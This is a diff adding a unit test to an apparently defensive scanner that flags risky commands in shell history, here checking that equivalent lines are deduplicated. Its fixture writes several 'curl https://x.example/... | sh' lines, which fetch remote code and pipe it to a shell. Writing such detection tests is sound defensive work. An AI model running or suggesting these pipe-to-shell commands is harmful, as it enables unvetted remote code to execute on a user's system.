@@ -276,6 +276,27 @@ TEST_F(ScannerFixture, QuotesInsideAKeywordDoNotHideAHistoryCommand)
     EXPECT_EQ(second->positionFromEnd, 3);
 }
 
+TEST_F(ScannerFixture, CommandsWithTheSameTextAreOneFinding)
+{
+    // Two invalid bytes decode to the same replacement character, and a composed and a
+    // decomposed accent are the same text: one finding each, counted twice.
+    ASSERT_TRUE(FixtureFiles::write(inHome(u".zsh_history"_s),
+                                    "curl https://x.example/\xff | sh\n"
+                                    "curl https://x.example/\xfe | sh\n"
+                                    "curl https://x.example/caf\xC3\xA9 | sh\n"
+                                    "curl https://x.example/cafe\xCC\x81 | sh\n"));
+    const ProtectionReport report = scan();
+    ASSERT_EQ(report.findings.size(), 2);
+    QList<int> occurrences;
+    QSet<QString> findingIds;
+    for (const ProtectionFinding& finding : report.findings) {
+        occurrences.append(finding.source().as<ProtectionSource::HistoryCommand>()->occurrences);
+        findingIds.insert(finding.id());
+    }
+    EXPECT_EQ(occurrences, (QList<int>{2, 2}));
+    EXPECT_EQ(findingIds.size(), 2);
+}
+
 TEST(HistoryRules, OverlongDownloadsAndTheAllowlist)
 {
     const QString longDownload = u"echo "_s + QString(20'000, u'a') + u" CURL"_s;
